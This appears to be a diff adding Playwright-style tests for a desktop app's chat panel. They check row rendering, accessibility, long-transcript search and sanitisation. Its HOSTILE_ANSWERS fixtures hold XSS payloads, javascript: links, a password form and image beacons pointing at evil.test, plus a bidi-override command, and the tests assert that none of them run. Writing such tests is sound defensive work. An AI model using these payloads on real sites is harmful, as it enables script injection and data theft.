@@ -1,0 +1,183 @@
+import assert from 'node:assert/strict';
+import { test } from 'node:test';
+import { seriousViolations } from '@tovrel/testing/desktop/accessibility.ts';
+import { startDesktop } from '@tovrel/testing/desktop/startDesktop.ts';
+import { chatOf, type MessageSketch } from './chatDriver.ts';
+
+const PIXEL = 'data:image/gif;base64,R0lGODlhAQABAIAAAAUEBAAAACwAAAAAAQABAAACAkQBADs=';
+
+const EVERY_ROW: MessageSketch[] = [
+  {
+    role: 'user',
+    backendMessageId: 'u',
+    content: '[MENTION_TAB:#web-01##ssh-1#] has been returning 502s. See [MENTION_FILE:#/etc/api/env#].',
+    metadata: { inputImages: [{ attachmentId: 'a' }, { attachmentId: 'b', previewDataUrl: PIXEL }] },
+  },
+  { content: "I'll check the upstream service first." },
+  {
+    type: 'command',
+    content: 'systemctl status api',
+    metadata: { tabName: 'web-01', exitCode: 3, output: '× api.service\n   Active: failed' },
+  },
+  { type: 'command', content: 'du -sh /var/log/*', metadata: { tabName: 'web-01' } },
+  {
+    type: 'tool_call',
+    content: '{"tab":"web-01"}',
+    metadata: { toolName: 'read_terminal_tab', output: '31G' },
+  },
+  {
+    type: 'file_edit',
+    metadata: { filePath: '/etc/api/env', diff: '--- a\n+++ b\n@@ -1 +1 @@\n-LOG=debug\n+LOG=info' },
+  },
+  { type: 'sub_tool', metadata: { subToolTitle: 'Read: /etc/api/env', subToolHint: '14 lines' } },
+  { type: 'compaction_boundary', role: 'system' },
+  {
+    backendMessageId: 'a',
+    content:
+      '**The cause is a full disk.**\n\n- The deploy set `LOG_LEVEL=debug`.\n- [x] See [the runbook](https://example.test)\n\n| Mount | Use |\n|---|--:|\n| / | 100% |\n\n```mermaid\na --> b\n```',
+  },
+  { role: 'user', content: 'Trim it.' },
+  { type: 'tokens_count', role: 'system', metadata: { totalTokens: 45_600, maxTokens: 128_000 } },
+  { type: 'alert', role: 'system', content: 'The answer was cut short.' },
+  { type: 'error', role: 'system', content: '429 rate limit', metadata: { details: 'retry-after: 20' } },
+  {
+    type: 'ask',
+    role: 'system',
+    content: 'journalctl --vacuum-size=2G \u202E#\r',
+    metadata: { toolName: 'exec_command' },
+  },
+  {
+    type: 'reasoning',
+    streaming: true,
+    metadata: { subToolTitle: 'Reasoning...', output: 'The journal holds 31 GB.' },
+  },
+];
+
+for (const themeId of ['tovrel-dark', 'tovrel-light']) {
+  test(`${themeId}: every kind of row is drawn and accessible`, async (t) => {
+    const desktop = await startDesktop(t, { uiSettings: { themeId } });
+    const { page } = desktop;
+    const chat = chatOf(page);
+    await page.setViewportSize({ width: 1440, height: 1750 });
+    await chat.show(EVERY_ROW);
+    await chat.panel.getByRole('button', { name: /^EDIT/ }).click();
+    await chat.transcript.getByText('+LOG=info').waitFor();
+    assert.match(await chat.panel.locator('[data-banner="ask"] pre').innerText(), /2G U\+202E#U\+000D$/);
+    await chat.panel.locator('.chat-token-meter').hover();
+    assert.equal(await page.getByRole('tooltip').textContent(), '45.6k / 128.0k    36%');
+    await desktop.screenshot(`chat-rows-${themeId}`, chat.panel);
+    await page.mouse.move(0, 0);
+    assert.deepEqual(await seriousViolations(page, '.chat-panel'), []);
+
+    await page.evaluate(() => appStore.setChatDisplayMode('seamless'));
+    await chat.show(EVERY_ROW.slice(0, -1));
+    await chat.panel.getByRole('button', { name: 'Failed · 5 steps' }).click();
+    await page.setViewportSize({ width: 1000, height: 1750 });
+    await desktop.screenshot(`chat-seamless-${themeId}`, chat.panel);
+    assert.deepEqual(await seriousViolations(page, '.chat-panel'), []);
+    await chat.panel.getByText('Click to see details').click();
+    await page.getByRole('dialog').getByText('retry-after: 20').waitFor();
+  });
+}
+
+const HOSTILE_ANSWERS = [
+  '<script>globalThis.ran = 1</script>',
+  `<img src="${PIXEL}" onload="globalThis.ran = 1"><details open ontoggle="globalThis.ran = 1">x</details>`,
+  '[a](javascript:ran=1) <a href=" JaVaScRiPt:ran=1">b</a> [c](/bridge) [d](//evil.test) [e](file:///etc/passwd) [f](http:bridge)',
+  '<form action="https://evil.test"><input name="password" autofocus><textarea></textarea><button>Allow</button></form>',
+  '<style>body { display: none }</style><link rel="stylesheet" href="https://evil.test/a.css">',
+  '<iframe src="https://evil.test"></iframe><object data="/x"></object><embed src="/x"><base href="https://evil.test">',
+  '![leak](https://evil.test/?secret) <img src="/own" srcset="https://evil.test/a"> ![f](file:///etc/a.png)',
+  '<picture><source srcset="https://evil.test/a"></picture><video poster="https://evil.test/a" src="/x"></video>',
+  '<svg onload="globalThis.ran = 1"><image href="https://evil.test/a"/></svg><math><mi href="javascript:ran=1">x</mi></math>',
+  '<meta http-equiv="refresh" content="0;url=https://evil.test"><table background="https://evil.test/a"><tr><td>x</table>',
+  '<div class="kit-backdrop chat-banner" id="root" style="position:fixed;inset:0" popover><dialog open>Allow</dialog></div>',
+  '<code class="kit-backdrop">x</code>',
+];
+
+test('a hostile answer runs nothing, fetches nothing and covers nothing', async (t) => {
+  const { page } = await startDesktop(t);
+  const chat = chatOf(page);
+  const fetched: string[] = [];
+  page.on(
+    'request',
+    (request) => void (/^data:|\.woff2?$/.test(request.url()) || fetched.push(request.url())),
+  );
+  const markup = new Set<string>();
+  for (const content of HOSTILE_ANSWERS) {
+    await chat.show([{ id: content, content: `${content}\n\nend` }]);
+    await chat.transcript.getByText('end').waitFor();
+    await chat.frames();
+    const found = await chat.panel
+      .locator('.chat-markdown__section *')
+      .evaluateAll((elements) =>
+        elements.flatMap(({ localName, attributes }) => [
+          localName,
+          ...[...attributes].map(({ name, value }) =>
+            ['href', 'class'].includes(name) ? value : `${localName}.${name}`,
+          ),
+        ]),
+      );
+    for (const entry of found.filter(Boolean)) markup.add(entry);
+  }
+  assert.equal(
+    [...markup].sort().join(' '),
+    'a a.rel a.target a.title chat-markdown__table code details details.open div https://evil.test/?secret img img.alt img.loading img.src p table tbody td tr',
+  );
+  assert.deepEqual([fetched, await page.evaluate(() => 'ran' in globalThis)], [[], false]);
+});
+
+test('a long transcript follows its end, keeps a reader on their line, and is searched and walked', async (t) => {
+  const { page } = await startDesktop(t);
+  const chat = chatOf(page);
+  const turns = Array.from({ length: 500 }, (_, turn): MessageSketch[] => [
+    { role: 'user', content: `Question ${turn}.` },
+    { content: `Answer ${turn}. ${'word '.repeat(turn % 90)}${turn % 200 === 7 ? 'Needle' : ''}` },
+  ]);
+  await chat.show([...turns.flat(), { id: 'live', content: 'Growing text', streaming: true }]);
+  const isInView = async (text: string) => {
+    await chat.frames();
+    const [view, box] = [
+      await chat.transcript.boundingBox(),
+      await chat.transcript.getByText(text).boundingBox(),
+    ];
+    return box!.y >= view!.y && box!.y < view!.y + view!.height;
+  };
+
+  await chat.transcript.getByText('Growing text').dblclick({ position: { x: 10, y: 10 } });
+  await chat.append('live', ' goes on');
+  await chat.transcript.getByText('goes on').waitFor();
+  await chat.append('live', `${'\n\nMore.'.repeat(60)}\n\nThe end`);
+  assert.ok(await isInView('The end'));
+  assert.equal(await page.evaluate(() => getSelection()!.toString()), 'Growing');
+  assert.ok((await chat.panel.locator('.chat-row').count()) < 40);
+
+  await chat.transcript.evaluate((view) => view.scrollBy(0, -2000));
+  await chat.frames();
+  const line = chat.transcript.getByText('Question 498.');
+  const before = (await line.boundingBox())!.y;
+  await chat.append('live', '\n\nStill more.'.repeat(30));
+  await page.evaluate(() => appStore.chat.activeSession!.removeMessage('m1'));
+  await chat.transcript.evaluate((view) => view.scrollBy(0, -300));
+  await chat.frames();
+  assert.equal((await line.boundingBox())!.y, before + 300);
+
+  await page.keyboard.press('Control+f');
+  await chat.panel.getByPlaceholder('Find in current chat...').fill(' needle ');
+  await chat.panel.getByText('1/3').waitFor();
+  assert.ok(await isInView('Answer 7.'));
+  await page.keyboard.press('Shift+Enter');
+  assert.ok(await isInView('Answer 407.'));
+  await chat.append('live', ' needle');
+  await chat.panel.getByText('3/4').waitFor();
+  await page.keyboard.press('Escape');
+
+  await chat.button('Next user query').click();
+  assert.ok(await isInView('Question 0.'));
+  await chat.button('Prev user: Previous user query').click();
+  await chat.panel.getByText('User 500/500').waitFor();
+  assert.ok(await isInView('Question 499.'));
+  await chat.button('⇥ Bottom').click();
+  await chat.append('live', `${'\n\nAgain.'.repeat(30)}\n\nLast words`);
+  assert.ok(await isInView('Last words'));
+});
